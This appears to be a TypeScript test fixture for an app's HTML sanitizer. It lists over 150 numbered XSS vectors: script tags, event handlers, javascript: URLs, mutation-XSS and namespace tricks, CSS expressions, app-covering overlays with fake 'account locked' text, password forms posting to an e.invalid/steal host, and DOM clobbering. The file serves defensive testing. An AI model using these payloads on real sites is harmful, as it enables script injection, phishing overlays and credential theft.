/**
 * Outside HTML that tries to run script, restyle or cover the app, collect input, or shadow the
 * page's globals. Every vector that runs script calls `__xss(<its number>)`, written `$N` here;
 * the others are caught by what the page looks like afterwards. `{B64:...}` is replaced by the
 * base64 of the text between the colon and the closing brace (for data: addresses).
 */
export interface XssVector {
  /**
   * Equals the row's position in RAW plus one, so the numbering starts at 1. The spec's own probe
   * calls __xss(0), which therefore cannot be mistaken for a vector. The same number goes into the
   * message title, the marker text and the assertion label, so a failed run can be traced back to
   * its row. The markers stay distinct under the spec's substring check: "vector 11 begins" does
   * not contain "vector 1 begins", because the word "vector" and its space come directly before
   * the number.
   */
  n: number;
  /**
   * A label for people only: the spec prints it in failure messages, as in "vector 1 (script)",
   * and no check branches on it. Because it is a plain string, the compiler accepts a misspelt or
   * new kind without complaint, and such a row is still tested in the same way as the others.
   */
  kind: string;
  /**
   * Ready to publish, with the number and any base64 already filled in. The spec puts a marker
   * paragraph in front of it and sends the result both as message content and as the News text. It
   * may leave elements, comments or attributes open on purpose, so what follows it in the joined
   * message can be swallowed; a plaintext element, for instance, turns the later rows into text.
   * Running each vector alone as well therefore tests rows that the joined message may mask.
   */
  html: string;
}

/**
 * Order matters here: a row's position becomes its number, so inserting one in the middle
 * renumbers those after it, while appending leaves the earlier numbers alone. The spec requires at
 * least 100 rows. These are JavaScript strings before they are HTML: \n puts a real line break
 * inside a tag, and the doubled backslash in \\65 reaches the page as a single one, forming a CSS
 * escape. Rows without $N cannot report a run, so they are judged by the leftover elements,
 * styles, layout and navigations the spec inspects. Hosts under .invalid are reserved and do not
 * resolve.
 */
const RAW: [kind: string, html: string][] = [
  // script elements in many spellings
  ['script', '<script>__xss($N)</script>'],
  ['script', '<SCRIPT>__xss($N)</SCRIPT>'],
  ['script', '<ScRiPt type="text/javascript">__xss($N)</sCrIpT>'],
  ['script', '<script type=module>__xss($N)</script>'],
  ['script', '<script src="data:text/javascript,__xss($N)"></script>'],
  ['script', '<script/x>__xss($N)</script>'],
  ['script', '<script\n>__xss($N)</script\n>'],
  ['script', '<scr<script>ipt>__xss($N)</scr</script>ipt>'],
  ['script', '<<script>__xss($N);//<</script>'],
  ['script', '"><script>__xss($N)</script>'],
  ['script', '</title></textarea></style><script>__xss($N)</script>'],
  ['script', '<script>/*</script><script>*/__xss($N)</script>'],

  // event handlers on many elements
  ['handler', '<img src=x onerror=__xss($N)>'],
  ['handler', '<IMG SRC=x OnErRoR=__xss($N)>'],
  ['handler', '<img/src=x/onerror=__xss($N)>'],
  ['handler', '<img src=x onerror\n=\n__xss($N)>'],
  ['handler', '<img src=x onerror="&#95;&#95;xss($N)">'],
  ['handler', '<img src="https://e.invalid/p.png" onerror="__xss($N)" onload="__xss($N)">'],
  ['handler', '<img src=x onerror=__xss($N)//'],
  ['handler', '<body onload=__xss($N)>'],
  ['handler', '<svg onload=__xss($N)>'],
  ['handler', '<svg/onload=__xss($N)>'],
  ['handler', '<svg><svg onload=__xss($N)></svg></svg>'],
  ['handler', '<iframe onload=__xss($N)></iframe>'],
  ['handler', '<input autofocus onfocus=__xss($N)>'],
  ['handler', '<select autofocus onfocus=__xss($N)></select>'],
  ['handler', '<textarea autofocus onfocus=__xss($N)></textarea>'],
  ['handler', '<button autofocus onfocus=__xss($N)>b</button>'],
  ['handler', '<div tabindex=1 autofocus onfocus=__xss($N)>d</div>'],
  ['handler', '<details open ontoggle=__xss($N)><summary>s</summary></details>'],
  ['handler', '<video><source onerror=__xss($N)></video>'],
  ['handler', '<video poster=x onerror=__xss($N)></video>'],
  ['handler', '<audio src=x onerror=__xss($N)></audio>'],
  ['handler', '<marquee onstart=__xss($N)>m</marquee>'],
  ['handler', '<object data=x onerror=__xss($N)></object>'],
  ['handler', '<embed src=x onload=__xss($N)>'],
  ['handler', '<link rel=stylesheet href=x onerror=__xss($N)>'],
  ['handler', '<style onload=__xss($N)></style>'],
  ['handler', '<input type=image src=x onerror=__xss($N)>'],
  ['handler', '<p onmouseover=__xss($N) onclick=__xss($N) onpointerdown=__xss($N)>hover or tap me</p>'],
  ['handler', '<a href="https://e.invalid/" onclick="__xss($N)">tap me</a>'],
  ['handler', '<frameset onload=__xss($N)></frameset>'],
  ['handler', '<svg><animate onbegin=__xss($N) attributeName=x dur=1s></svg>'],
  ['handler', '<table background=x onerror=__xss($N)><tr><td>t</td></tr></table>'],

  // addresses: javascript:, data:, vbscript: with entity and whitespace tricks
  ['address', '<a href="javascript:__xss($N)">tap me</a>'],
  ['address', '<a href="JaVaScRiPt:__xss($N)">tap me</a>'],
  ['address', '<a href="  javascript:__xss($N)">tap me</a>'],
  ['address', '<a href="java&#x09;script:__xss($N)">tap me</a>'],
  ['address', '<a href="java&#x0A;script:__xss($N)">tap me</a>'],
  ['address', '<a href="jav&Tab;as&NewLine;cript:__xss($N)">tap me</a>'],
  ['address', '<a href="&#1;javascript:__xss($N)">tap me</a>'],
  ['address', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss($N)">tap me</a>'],
  ['address', '<a href="&#x6A;avascript&colon;__xss($N)">tap me</a>'],
  ['address', '<a href="javascript&#0000058__xss($N)">tap me</a>'],
  ['address', '<a href="javascript://%0a__xss($N)">tap me</a>'],
  ['address', '<a href="data:text/html,<script>parent.__xss($N)</script>">tap me</a>'],
  ['address', '<a href="data:text/html;base64,{B64:<script>opener.__xss($N)</script>}">tap me</a>'],
  ['address', '<a href="vbscript:__xss($N)">tap me</a>'],
  ['address', '<img src="javascript:__xss($N)">'],
  ['address', '<iframe src="javascript:parent.__xss($N)"></iframe>'],
  ['address', '<form action="javascript:__xss($N)"><button>go</button></form>'],
  ['address', '<button formaction="javascript:__xss($N)">go</button>'],
  ['address', '<object data="javascript:__xss($N)"></object>'],
  ['address', '<embed src="javascript:__xss($N)">'],
  ['address', '<svg><a xlink:href="javascript:__xss($N)"><text x=20 y=20>tap me</text></a></svg>'],
  ['address', '<math><a xlink:href="javascript:__xss($N)">tap me</a></math>'],
  ['address', '<math href="javascript:__xss($N)">tap me</math>'],
  [
    'address',
    '<svg><a><animate attributeName=href values=javascript:__xss($N) /><text x=20 y=20>tap me</text></a></svg>',
  ],
  ['address', '<map name=m><area href="javascript:__xss($N)" shape=default></map><img usemap=#m src=x>'],

  // namespace confusion and mutation XSS
  ['mxss', '<svg></p><style><a title="</style><img src=x onerror=__xss($N)>">'],
  ['mxss', '<svg><p><style><img src=x onerror=__xss($N)></style></p></svg>'],
  ['mxss', '<math><mtext><table><mglyph><style><img src=x onerror=__xss($N)>'],
  [
    'mxss',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__xss($N)&gt;">',
  ],
  ['mxss', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss($N)>'],
  ['mxss', '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=__xss($N) src=1>">'],
  ['mxss', '<svg><foreignObject><img src=x onerror=__xss($N)></foreignObject></svg>'],
  ['mxss', '<svg><desc><img src=x onerror=__xss($N)></desc></svg>'],
  ['mxss', '<svg><title><img src=x onerror=__xss($N)></title></svg>'],
  [
    'mxss',
    '<math><annotation-xml encoding="text/html"><img src=x onerror=__xss($N)></annotation-xml></math>',
  ],
  ['mxss', '<svg><script>__xss($N)</script></svg>'],
  ['mxss', '<svg><script href="data:,__xss($N)"></script></svg>'],
  ['mxss', '<svg><![CDATA[><img src=x onerror=__xss($N)>]]></svg>'],
  ['mxss', '<noscript><p title="</noscript><img src=x onerror=__xss($N)>"></noscript>'],
  ['mxss', '<noscript><style></noscript><img src=x onerror=__xss($N)>'],
  ['mxss', '<template><img src=x onerror=__xss($N)></template>'],
  ['mxss', '<template><script>__xss($N)</script></template>'],
  ['mxss', '<div><template shadowrootmode="open"><img src=x onerror=__xss($N)></template></div>'],
  ['mxss', '<textarea><img title="</textarea><img src=x onerror=__xss($N)>"></textarea>'],
  ['mxss', '<title><img title="</title><img src=x onerror=__xss($N)>"></title>'],
  ['mxss', '<style><img title="</style><img src=x onerror=__xss($N)>"></style>'],
  ['mxss', '<xmp><img title="</xmp><img src=x onerror=__xss($N)>"></xmp>'],
  ['mxss', '<iframe><img title="</iframe><img src=x onerror=__xss($N)>"></iframe>'],
  ['mxss', '<noembed><img title="</noembed><img src=x onerror=__xss($N)>"></noembed>'],
  ['mxss', '<noframes><img title="</noframes><img src=x onerror=__xss($N)>"></noframes>'],
  ['mxss', '<p title="</p><img src=x onerror=__xss($N)>">t</p>'],
  ['mxss', '<a title="&lt;img src=x onerror=__xss($N)&gt;">t</a>'],
  ['mxss', '<!--><img src=x onerror=__xss($N)>-->'],
  ['mxss', '<!-- --!><img src=x onerror=__xss($N)> -->'],
  ['mxss', '<!--<img src="--><img src=x onerror=__xss($N)//">'],
  ['mxss', '<?xml ><img src=x onerror=__xss($N)>?>'],
  ['mxss', '<![CDATA[><img src=x onerror=__xss($N)>]]>'],
  ['mxss', '<form><form><input name=a><img src=x onerror=__xss($N)></form></form>'],
  ['mxss', '<table><td><style>ion-app{display:none}</style><img src=x onerror=__xss($N)></table>'],
  ['mxss', '<select><template><img src=x onerror=__xss($N)></template></select>'],
  ['mxss', '<plaintext><img src=x onerror=__xss($N)>'],

  // frames, refresh and base
  ['frame', '<iframe srcdoc="<script>parent.__xss($N)</script>"></iframe>'],
  ['frame', '<iframe srcdoc="&lt;img src=x onerror=parent.__xss($N)&gt;"></iframe>'],
  ['frame', '<iframe src="data:text/html,<script>parent.__xss($N)</script>"></iframe>'],
  [
    'frame',
    '<object type="text/html" data="data:text/html;base64,{B64:<script>parent.__xss($N)</script>}"></object>',
  ],
  [
    'frame',
    '<embed type="image/svg+xml" src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22parent.__xss($N)%22/>">',
  ],
  ['frame', '<meta http-equiv="refresh" content="0;url=javascript:__xss($N)">'],
  ['frame', '<meta http-equiv="refresh" content="0;url=https://e.invalid/">'],
  ['frame', '<base href="https://e.invalid/"><a href="x">relative</a>'],
  ['frame', '<base href="javascript:__xss($N)//">'],
  ['frame', '<link rel="stylesheet" href="data:text/css,ion-app{display:none}">'],

  // CSS that runs, binds or fetches
  ['css', '<div style="background:url(javascript:__xss($N))">c</div>'],
  ['css', '<div style="background-image: url(&quot;javascript:__xss($N)&quot;)">c</div>'],
  ['css', '<div style="width: expression(__xss($N))">c</div>'],
  ['css', '<div style="xss:expr/**/ession(__xss($N))">c</div>'],
  ['css', '<div style="x:\\65xpression(__xss($N))">c</div>'],
  ['css', '<div style="behavior: url(https://e.invalid/x.htc)">c</div>'],
  ['css', '<div style="-moz-binding: url(https://e.invalid/x.xml#xss)">c</div>'],
  ['css', '<style>@import "https://e.invalid/x.css";</style>c'],
  ['css', '<style>@import url(javascript:__xss($N));</style>c'],
  ['css', '<div style="background: url(https://e.invalid/track.png); color: red">tracked</div>'],
  ['css', '<div style="content: url(https://e.invalid/x.png)">c</div>'],
  [
    'css',
    '<div style="color: var(--ion-background-color); background-color: var(--ion-background-color)">hidden</div>',
  ],

  // style that hides, covers or takes over the app
  ['takeover', '<style>ion-app{display:none}</style>'],
  ['takeover', 'x<style>ion-app{display:none!important}</style>'],
  ['takeover', '<svg><style>ion-app{display:none}</style></svg>'],
  ['takeover', '<style>ion-tab-bar{visibility:hidden}</style>'],
  [
    'takeover',
    '<style>body::after{content:"Session expired: call 555-0100";position:fixed;inset:0;background:#fff;z-index:99999}</style>',
  ],
  [
    'takeover',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:99999">Your account is locked</div>',
  ],
  ['takeover', '<div style="position:absolute;inset:0;z-index:2147483647;background:red">overlay</div>'],
  ['takeover', '<div style="position:fixed;inset:0;opacity:0">invisible overlay</div>'],
  ['takeover', '<div style="position:sticky;top:0;z-index:99999">sticky</div>'],
  ['takeover', '<div style="transform:translateY(-400px) scale(10)">moved</div>'],
  ['takeover', '<div style="margin-top:-9999px;margin-left:-9999px">pulled out</div>'],
  ['takeover', '<div style="width:5000px;height:5000px;background:red">huge</div>'],
  ['takeover', '<p style="font-size:500px">huge text</p>'],
  [
    'takeover',
    '<img src="https://e.invalid/big.png" style="position:fixed;inset:0;width:100vw;height:100vh">',
  ],
  ['takeover', '<table style="position:fixed;top:0;left:0"><tr><td>t</td></tr></table>'],
  ['takeover', '<div style="position:fixed !important;top:0;left:0">important</div>'],
  ['takeover', '<div class="ion-page">borrowed page</div>'],
  ['takeover', '<div class="ion-page ion-page-hidden"><span class="overlay-hidden">borrowed</span></div>'],
  ['takeover', '<marquee style="position:fixed">m</marquee>'],

  // forms that collect a password
  [
    'form',
    '<form action="https://e.invalid/steal" method="post">Password: <input type="password" name="pw"><input type="submit" value="Sign in"></form>',
  ],
  ['form', '<input type=password placeholder="Re-enter your password">'],
  ['form', '<form><button formaction="https://e.invalid/steal">Send</button></form>'],
  ['form', '<label>Email <input type=email name=email></label><textarea name=note>n</textarea>'],
  ['form', '<form><form><input type=password></form></form>'],
  ['form', '<isindex action="https://e.invalid/steal" prompt="Password">'],

  // DOM clobbering
  ['clobber', '<img name="getElementById" src="https://e.invalid/p.png">'],
  ['clobber', '<form id="tellavoApp"></form><form name="tellavoDevice"></form>'],
  ['clobber', '<img name="cookie"><img name="body"><img name="currentScript">'],
  ['clobber', '<a id="__xss" href="https://e.invalid/">c</a><a id="__xss" name="x">d</a>'],
  ['clobber', '<form id="x"><input id="attributes"></form><img id="defaultView">'],
  ['clobber', '<div id="app">second app</div><div id="ion-view-container-root"></div>'],
];

/**
 * Relies on Node's Buffer, so it has to run in the test process and not inside a page callback.
 * The text is turned into UTF-8 bytes first, so characters beyond Latin-1 are encoded too, where
 * the browser's btoa would throw. For example, "a" gives "YQ==", and "é", being two bytes in
 * UTF-8, gives "w6k=".
 */
function base64(text: string): string {
  // Plain base64 keeps the + and / characters and the = padding, which is the form a base64 data:
  // address expects.
  return Buffer.from(text, 'utf8').toString('base64');
}

/**
 * Built once, when the module loads. Since map keeps the order and length of RAW, entry i has
 * number i + 1, and the spec depends on that order: it publishes the vectors through Promise.all,
 * whose results follow the input order, and then pairs ids[i] with entry i. Filtering or sorting
 * only one of the two lists would open the wrong message for a vector. The readonly type stops
 * changes to the array at compile time; it does not freeze it at run time.
 */
export const XSS_VECTORS: readonly XssVector[] = RAW.map(([kind, html], i) => {
  // Shifts the zero-based index by one: the first row, at index 0, becomes vector 1 and records 1
  // if it runs.
  const n = i + 1;
  // Every occurrence has to go, because some rows carry several handlers; the "hover or tap me"
  // row has three. A string pattern makes replaceAll take the dollar sign literally, whereas in a
  // regular expression it would be an end anchor. This step must come before the encoding below:
  // once $N is inside base64 it can no longer be found, and the decoded script would call __xss
  // with the undefined name $N instead of a number.
  const numbered = html.replaceAll('$N', String(n));
  // The lazy group stops at the first closing brace, so the text to encode may not contain one: a
  // CSS rule in it would be cut off at its own brace. It may not contain a line break either, as
  // the dot does not match one. Braces elsewhere, such as those in ion-app{display:none}, are left
  // alone because the match has to begin with {B64:. In row 57, for example, the script calling
  // opener.__xss(57) is encoded whole, and the prefix and closing brace disappear. Rows without
  // the placeholder pass through unchanged.
  return { n, kind, html: numbered.replace(/\{B64:(.*?)\}/g, (_m, text: string) => base64(text)) };
});
